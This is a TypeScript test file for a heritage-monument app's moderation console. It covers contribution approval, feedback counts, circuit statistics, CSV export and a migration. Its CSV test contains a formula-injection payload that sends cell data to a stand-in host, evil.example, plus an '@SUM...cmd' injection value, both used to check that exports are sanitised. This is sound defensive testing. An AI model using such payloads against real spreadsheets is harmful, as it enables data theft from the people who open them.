import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';

import SQLite from 'better-sqlite3';
import { Kysely, Migrator, SqliteDialect } from 'kysely';

import { migrateToLatest } from '../src/db/migrate';
import * as initial from '../src/db/migrations/001_initial';
import { signedInUser } from './support/accounts';
import { PNG, multipart } from './support/files';
import { signedInOperator, type ConsoleTab } from './support/console';
import { ENGINES, startServer, type TestServer } from './support/server';

/**
 * Derived from what the helper resolves to, so the type follows it without being written out
 * twice.
 */
type Visitor = Awaited<ReturnType<typeof signedInUser>>;

describe.each(ENGINES)('console moderation and figures (%s)', (engine) => {
  let server: TestServer;
  let moderator: ConsoleTab & { email: string };
  let admin: ConsoleTab;
  let amira: Visitor;
  let karim: Visitor;

  beforeAll(async () => {
    server = await startServer({ engine });
    moderator = await signedInOperator(server, 'moderator');
    admin = await signedInOperator(server, 'admin');
    amira = await signedInUser(server.app, server.dataDir, 'amira@example.tn');
    karim = await signedInUser(server.app, server.dataDir, 'karim@example.tn');
  });
  afterAll(() => server.close());

  // Sends the visitor's own token. The cast on payload satisfies the types of inject, which do not
  // take unknown.
  const visitorCall = (
    visitor: Visitor,
    method: 'PUT' | 'POST' | 'GET',
    url: string,
    payload?: unknown,
  ) =>
    server.app.inject({
      method,
      url: `/api/v2/${url}`,
      headers: visitor.auth,
      payload: payload as object,
    });

  // Creates a contribution and returns its id. A photo goes up first in a request of its own, and
  // the value that upload returns is then named in the contribution.
  const contribute = async (visitor: Visitor, monumentId: number, text: string, photo = false) => {
    let image: string | undefined;
    if (photo) {
      // PNG bytes under a JPEG name and type. The address checked later ends in .png, so the real
      // format has to win.
      const body = multipart([
        { field: 'ContributionImages', data: PNG, filename: 'image.jpg', type: 'image/jpeg' },
      ]);
      const upload = await server.app.inject({
        method: 'POST',
        url: '/api/v2/ContributionImage',
        payload: body.payload,
        headers: { ...body.headers, ...visitor.auth },
      });
      image = upload.json().data;
    }
    const reply = await visitorCall(visitor, 'POST', 'newContribution', {
      userId: String(visitor.id),
      monumentId,
      text_contribution: text,
      ...(image ? { image_importe: image } : {}),
    });
    return reply.json().data.id as number;
  };

  it('approves and rejects contributions one by one or many at once, each decision once', async () => {
    const first = await contribute(amira, 2, 'Une inscription punique à l’entrée.', true);
    const second = await contribute(karim, 2, 'Horaires : 8h-17h.');
    const third = await contribute(karim, 3, 'Texte inutile.');
    const pending = await moderator.request(
      'GET',
      `/contributions?filter=${encodeURIComponent('{"status":"pending","monument_id":2}')}`,
    );
    expect(
      pending
        .json()
        .map((c: { id: number }) => c.id)
        .sort(),
    ).toEqual([first, second].sort());
    expect(pending.json().find((c: { id: number }) => c.id === first)).toEqual(
      expect.objectContaining({
        user_email: 'amira@example.tn',
        monument_id: 2,
        image_url: expect.stringMatching(/\/uploads\/contributions\/[0-9a-f]{32}\.jpg$/),
      }),
    );
    for (const id of [first, second]) {
      expect(
        (await moderator.request('PUT', `/contributions/${id}`, { status: 'approved' })).statusCode,
      ).toBe(200);
    }
    expect(
      (await moderator.request('PUT', `/contributions/${third}`, { status: 'rejected' }))
        .statusCode,
    ).toBe(200);
    const again = await moderator.request('PUT', `/contributions/${third}`, { status: 'approved' });
    expect(again.statusCode).toBe(409);
    const sheet = (await server.app.inject({ method: 'GET', url: '/api/v2/monuments/2' })).json()
      .data;
    expect(
      sheet.imageMonuments.some((image: { uri: string }) => image.uri.includes('/contributions/')),
    ).toBe(true);
    // An editor may put the visitor's photograph first, as the card picture.
    const editor = await signedInOperator(server, 'editor');
    const monument = (await editor.request('GET', '/monuments/2')).json();
    const photos = [...monument.photos].reverse();
    expect(photos[0].from_contribution).toBe(true);
    const reordered = await editor.request('PUT', '/monuments/2', {
      ...monument,
      image_monument: photos[0].path,
      photos: photos.map(({ id, path }: { id: number; path: string }) => ({ id, path })),
    });
    expect(reordered.statusCode).toBe(200);
    expect(reordered.json().image_url).toContain('/uploads/contributions/');
    const audit = (
      await admin.request(
        'GET',
        `/audit?filter=${encodeURIComponent('{"resource":"contributions"}')}`,
      )
    ).json();
    expect(audit.map((entry: { action: string }) => entry.action).sort()).toEqual([
      'approve',
      'approve',
      'reject',
    ]);
  });

  it('counts feedback per face under the inbox filters', async () => {
    // Gives two fives, one two and one message without a rating. The null must be counted under
    // none and not dropped or taken for a zero.
    for (const [visitor, rating] of [
      [amira, 5],
      [karim, 5],
      [karim, null],
      [amira, 2],
    ] as const) {
      await visitorCall(visitor, 'POST', 'feedback', {
        userId: visitor.id,
        message: `Avis ${rating}`,
        emojie_reaction: rating,
      });
    }
    const counts = (await moderator.request('GET', '/feedback/ratings')).json();
    // Faces nobody chose are listed with 0, so the reader of the counts need not fill gaps.
    expect(counts).toEqual({ '1': 0, '2': 1, '3': 0, '4': 0, '5': 2, none: 1 });
    const fives = await moderator.request(
      'GET',
      `/feedback?filter=${encodeURIComponent('{"emojie_reaction":5}')}`,
    );
    // Header values are text, hence '2' and not a number.
    expect(fives.headers['x-total-count']).toBe('2');
    expect(fives.json()[0]).toEqual(
      expect.objectContaining({ emojie_reaction: 5, user_email: expect.any(String) }),
    );
  });

  it('figures a circuit: arrivals per day, visitors, first to last, and ratings after arrival', async () => {
    const circuits = (await moderator.request('GET', '/circuits?range=[0,99]')).json();
    const palais = circuits.find(
      (c: { circuit_key: string }) => c.circuit_key === 'circuitdespalais',
    );
    // The ids are turned into strings, the form in which this test sends monumentIds. The circuit
    // needs at least two stops, or lastStop would be undefined.
    const [firstStop, ...rest] = palais.stops.map(String);
    const lastStop = rest[rest.length - 1];
    // The app sends the whole list of the visit at each arrival.
    await visitorCall(amira, 'PUT', `newVisited/${amira.id}`, { monumentIds: [firstStop] });
    // The first stop is sent again but must not count again. Amira therefore has two arrivals and
    // Karim one, which gives the 3 arrivals and 2 visitors expected below.
    await visitorCall(amira, 'PUT', `newVisited/${amira.id}`, {
      monumentIds: [firstStop, lastStop],
    });
    await visitorCall(karim, 'PUT', `newVisited/${karim.id}`, { monumentIds: [firstStop] });
    // Sent after the arrivals, so it counts for this circuit. The ratings of the feedback test
    // came before them and must stay out, which is why the average is exactly 4.
    await visitorCall(amira, 'POST', 'feedback', {
      userId: amira.id,
      message: 'Superbe',
      emojie_reaction: 4,
    });

    // Takes the day in UTC, as toISOString does. Using it for both from and to asks for a single
    // day, so both ends must be included.
    const today = new Date().toISOString().slice(0, 10);
    const period = `from=${today}&to=${today}`;
    const figures = (await moderator.request('GET', `/figures/circuits?${period}`)).json();
    // Both visitors reached the first stop, but just Amira reached the last one.
    expect(figures.data.find((row: { id: number }) => row.id === palais.id)).toEqual(
      expect.objectContaining({
        arrivals: 3,
        visitors: 2,
        reached_first: 2,
        reached_last: 1,
        rating_average: 4,
        ratings: { '1': 0, '2': 0, '3': 0, '4': 1, '5': 0 },
      }),
    );
    const days = (
      await moderator.request('GET', `/figures/arrivals?${period}&circuit_id=${palais.id}`)
    ).json();
    // The three arrivals fall on one day, so they make up a single row.
    expect(days.data).toEqual([{ day: today, arrivals: 3 }]);
    const csv = await moderator.request('GET', `/figures/circuits?${period}&format=csv`);
    expect(csv.headers['content-type']).toMatch(/text\/csv/);
    expect(csv.body.split('\r\n')[0]).toContain('circuit,arrivées,visiteurs');
    // The same figures as above in one line: 3 arrivals, 2 visitors, 2 at the first stop, 1 at the
    // last, average 4. The final five numbers are the faces 1 to 5, with one rating of 4.
    expect(csv.body).toContain(`Circuit Des Palais,3,2,2,1,4,1,0,0,0,1,0`);
    // The period ends before it starts, and has to be refused rather than answered with empty
    // figures.
    const wrong = await moderator.request('GET', '/figures/circuits?from=2026-05-01&to=2026-04-01');
    expect(wrong.statusCode).toBe(400);
  });

  it('exports CSV with every formula-like cell disarmed, and logs each export', async () => {
    const formula = '=HYPERLINK("http://evil.example/?x="&A1,"click")';
    await contribute(amira, 4, formula);
    const filter = encodeURIComponent('{"status":"pending","monument_id":4}');
    const contributions = await moderator.request(
      'GET',
      `/contributions?format=csv&filter=${filter}&range=[0,999]`,
    );
    expect(contributions.headers['content-type']).toMatch(/text\/csv/);
    expect(contributions.headers['content-disposition']).toMatch(/attachment; .*\.csv"/);
    const line = contributions.body.split('\r\n').find((row) => row.includes('amira@example.tn'));
    expect(line).toContain(`"'${formula.replace(/"/g, '""')}"`);
    expect(contributions.body).not.toMatch(/(^|,)"?[=+\-@]/m);

    const monument = (await admin.request('GET', '/monuments/5')).json();
    const renamed = await admin.request('PUT', '/monuments/5', {
      ...monument,
      nom_monument: '@SUM(1+1)*cmd',
      photos: monument.photos.map(({ id, path }: { id: number; path: string }) => ({ id, path })),
    });
    expect(renamed.statusCode).toBe(200);
    const figures = await moderator.request('GET', '/figures/monuments?format=csv');
    expect(figures.body).toContain(`\r\n'@SUM(1+1)*cmd,`);
    expect(figures.body).not.toMatch(/(^|,)"?[=+\-@]/m);

    const exports = (
      await admin.request('GET', `/audit?filter=${encodeURIComponent('{"action":"export"}')}`)
    ).json();
    expect(exports).toEqual(
      expect.arrayContaining([
        expect.objectContaining({
          operator_email: moderator.email,
          resource: 'contributions',
          after: expect.objectContaining({ format: 'csv', rows: 1 }),
        }),
        expect.objectContaining({
          operator_email: moderator.email,
          resource: 'figures',
          after: expect.objectContaining({ format: 'csv', table: 'monuments' }),
        }),
      ]),
    );
  });
});

describe('the console migration', () => {
  it('keeps existing visits and dates them as arrivals', async () => {
    const dir = mkdtempSync(path.join(tmpdir(), 'migration-'));
    const db = new Kysely<unknown>({
      dialect: new SqliteDialect({ database: new SQLite(path.join(dir, 'old.sqlite')) }),
    });
    try {
      // Applies the first migration alone, which leaves the database as it was before arrivals had
      // a table of their own.
      const first = new Migrator({
        db,
        provider: {
          getMigrations: async () => ({ '001_initial': { up: (d) => initial.up(d, 'sqlite') } }),
        },
      });
      // Kysely returns a migration failure in the result instead of throwing it, so it has to be
      // checked here.
      expect((await first.migrateToLatest()).error).toBeUndefined();
      // The database was typed as unknown, which knows no tables. This looser view of the same
      // connection lets rows be written by table name.
      const raw = db as unknown as Kysely<Record<string, Record<string, unknown>>>;
      // The user and the monument come before the visit, which refers to both. In an empty
      // database each of them gets the id 1 used below.
      await raw
        .insertInto('users')
        .values({
          nom_utilisateur: 'A',
          prenom_utilisateur: 'B',
          email_utilisateur: 'a@b.tn',
          email_key: 'a@b.tn',
          created_at: '2026-01-01T00:00:00.000Z',
        })
        .execute();
      await raw
        .insertInto('monuments')
        .values({
          content_key: 'm',
          nom_monument: 'M',
          latitude_monument: 36.8,
          longitude_monument: 10.3,
          image_monument: 'x.png',
          description_monument: 'd',
        })
        .execute();
      await raw
        .insertInto('visited')
        .values({ user_id: 1, monument_id: 1, visited_at: '2026-03-02T10:00:00.000Z' })
        .execute();

      // Now the program's own migrations run over a file that already holds rows.
      await migrateToLatest(db, 'sqlite');
      expect(await raw.selectFrom('visited').selectAll().execute()).toHaveLength(1);
      // The arrival must carry the time of the old visit and not the time of the migration.
      expect(
        await raw.selectFrom('arrivals').select(['user_id', 'monument_id', 'arrived_at']).execute(),
      ).toEqual([{ user_id: 1, monument_id: 1, arrived_at: '2026-03-02T10:00:00.000Z' }]);
    } finally {
      // The connection is closed before its folder is removed, as some systems refuse to delete a
      // file that is still open.
      await db.destroy();
      rmSync(dir, { recursive: true, force: true });
    }
  });
});
